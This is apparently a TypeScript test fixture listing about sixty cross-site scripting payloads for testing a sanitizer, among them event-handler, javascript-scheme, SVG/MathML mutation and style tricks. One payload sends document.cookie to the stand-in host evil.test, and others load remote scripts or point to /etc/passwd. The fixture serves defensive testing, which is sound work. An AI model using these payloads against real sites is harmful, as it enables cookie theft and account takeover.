/**
 * Script-injection texts for the hostile-content roads. Every one, if it ever ran, would set the
 * page flag `__pwned`, open a dialog, move the page or reach the host `evil.test`; the roads check
 * all four.
 */
export const EVIL_HOST = 'evil.test';

/** What the payload numbered `n` runs: the flag is set to its number, so that a run names its payload. */
const run = (n: number) => `top.__pwned=${n}`;

/** "{RUN}" stands for the payload's script, "{N}" for its number, "{SCRIPT64}" for a script element in base64. */
const TEMPLATES: ReadonlyArray<readonly [name: string, template: string]> = [
  // script elements
  ['script tag', `<script>{RUN}</script>`],
  ['script with an outside source', `<SCRIPT SRC=https://${EVIL_HOST}/{N}/x.js></SCRIPT>`],
  ['script split by a null tag', `<scr<script>ipt>{RUN}</scr</script>ipt>`],
  ['attribute break-out', `"><script>{RUN}</script><p title="`],
  ['comment confusion', `<!--<img src="--><img src=x onerror={RUN}//">`],
  // event handlers
  ['img onerror', `<img src=x onerror={RUN}>`],
  ['img onerror with a dialog', `<img src="x" onerror="alert({N})">`],
  ['img onerror that calls out', `<img src=x onerror="fetch('https://${EVIL_HOST}/steal/{N}?'+document.cookie)">`],
  ['img src eval', `<img src=x:alert({N}) onerror=eval(src)>`],
  ['body onload', `<body onload={RUN}>`],
  ['details ontoggle', `<details open ontoggle={RUN}><summary>x</summary></details>`],
  ['input autofocus onfocus', `<input autofocus onfocus={RUN}>`],
  ['video source onerror', `<video><source onerror={RUN}></video>`],
  ['audio onerror', `<audio src=x onerror={RUN}>`],
  ['marquee onstart', `<marquee onstart={RUN}>x</marquee>`],
  ['div onmouseover', `<div onmouseover="{RUN}" style="width:100%;height:80px">hover</div>`],
  ['link with onclick', `<a href="#" onclick="{RUN}">tap</a>`],
  ['unknown element with a handler', `<xss onpointerover={RUN} onfocus={RUN} tabindex=1 autofocus>x</xss>`],
  // javascript and other schemes in links
  ['javascript link', `<a href="javascript:{RUN}">tap</a>`],
  ['mixed-case javascript link', `<a href="JaVaScRiPt:{RUN}">tap</a>`],
  ['javascript link behind control characters', `<a href=" &#14; javascript:{RUN}">tap</a>`],
  ['javascript link split by a tab entity', `<a href="jav&#x09;ascript:{RUN}">tap</a>`],
  ['javascript link with an entity colon', `<a href="javascript&colon;{RUN}">tap</a>`],
  ['data link', `<a href="data:text/html;base64,{SCRIPT64}">tap</a>`],
  ['vbscript link', `<a href="vbscript:msgbox({N})">tap</a>`],
  ['intent link', `<a href="intent://${EVIL_HOST}/{N}/#Intent;scheme=https;end">tap</a>`],
  ['file link', `<a href="file:///etc/passwd">tap</a>`],
  ['protocol-relative link', `<a href="//${EVIL_HOST}/{N}/x">tap</a>`],
  ['javascript picture', `<img src="javascript:{RUN}">`],
  // svg and math
  ['svg onload', `<svg onload={RUN}>`],
  ['svg script', `<svg><script>{RUN}</script></svg>`],
  ['svg animate onbegin', `<svg><animate onbegin={RUN} attributeName=x dur=1s></svg>`],
  ['svg javascript link', `<svg><a xlink:href="javascript:{RUN}"><text x=20 y=20>tap</text></a></svg>`],
  ['svg set of an href', `<svg><a><set attributeName=href to="javascript:{RUN}"/><text x=20 y=20>tap</text></a></svg>`],
  [
    'svg use of a data document',

    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='{RUN}'/></svg>#x"/></svg>`,
  ],
  [
    'svg foreignObject frame',

    `<svg><foreignObject><iframe srcdoc="&lt;script&gt;{RUN}&lt;/script&gt;"></iframe></foreignObject></svg>`,
  ],
  ['math javascript link', `<math href="javascript:{RUN}">tap</math>`],
  ['math maction link', `<math><maction actiontype="statusline" xlink:href="javascript:{RUN}">tap</maction></math>`],
  // frames, objects, refresh, base
  ['iframe srcdoc', `<iframe srcdoc="<script>{RUN}</script>"></iframe>`],
  ['iframe javascript source', `<iframe src="javascript:{RUN}"></iframe>`],
  ['object javascript data', `<object data="javascript:{RUN}"></object>`],
  ['embed data document', `<embed src="data:text/html,<script>{RUN}</script>">`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=https://${EVIL_HOST}/{N}/">`],
  ['base address', `<base href="https://${EVIL_HOST}/{N}/"><a href="/x">tap</a>`],
  ['form with a javascript action', `<form action="javascript:{RUN}"><button>go</button></form>`],
  ['button formaction', `<form><button formaction="javascript:{RUN}">go</button></form>`],
  // style tricks
  ['outside style sheet', `<link rel=stylesheet href=https://${EVIL_HOST}/{N}/s.css>`],
  ['style import', `<style>@import 'https://${EVIL_HOST}/{N}/s.css';</style>`],
  ['style sheet background', `<style>*{background:url(https://${EVIL_HOST}/{N}/bg)}</style>`],
  ['inline background picture', `<p style="background-image:url(https://${EVIL_HOST}/{N}/bg)">x</p>`],
  ['inline expression', `<p style="width:expression({RUN})">x</p>`],
  [
    'full-screen overlay',

    `<div style="position:fixed;inset:0;z-index:99999;background:red"><a href="https://${EVIL_HOST}/{N}/">Continue</a></div>`,
  ],
  // mutation and namespace confusion
  ['noscript title', `<noscript><p title="</noscript><img src=x onerror={RUN}>"></noscript>`],
  ['math mglyph style', `<math><mtext><table><mglyph><style><img src=x onerror={RUN}>`],
  ['form math namespace', `<form><math><mtext></form><form><mglyph><style></math><img src onerror={RUN}>`],
  ['svg closing p style', `<svg></p><style><a id="</style><img src=1 onerror={RUN}>">`],
  [
    'math svg textarea',

    `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror={RUN} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
  ],
  ['template content', `<template><img src=x onerror={RUN}></template><template><script>{RUN}</script></template>`],
  ['textarea title', `<textarea><img title="</textarea><img src=x onerror={RUN}>"></textarea>`],
  ['select template', `<select><template><img src=x onerror={RUN}></template></select>`],
];

/** The payloads, each with its number (from 1). */
export const PAYLOADS: ReadonlyArray<{ n: number; name: string; text: string }> = TEMPLATES.map(
  ([name, template], i) => {
    const n = i + 1;
    const text = template
      .replaceAll('{SCRIPT64}', Buffer.from(`<script>${run(n)}</script>`).toString('base64'))
      .replaceAll('{RUN}', run(n))
      .replaceAll('{N}', String(n));
    return { n, name, text };
  },
);

/**
 * Closes whatever a payload may leave open (raw-text elements, foreign content, templates), so that
 * the next payload of a joined text starts in ordinary HTML again.
 */
const RESET = '</textarea></title></style></noscript></noembed></xmp></template></select></svg></math></form><p></p>';

/** Every payload in one HTML text, each starting in ordinary HTML again. */
export const JOINED_HTML = PAYLOADS.map((p) => p.text).join(RESET);
/** Every payload in one plain text. */
export const JOINED_TEXT = PAYLOADS.map((p) => p.text).join(' ');
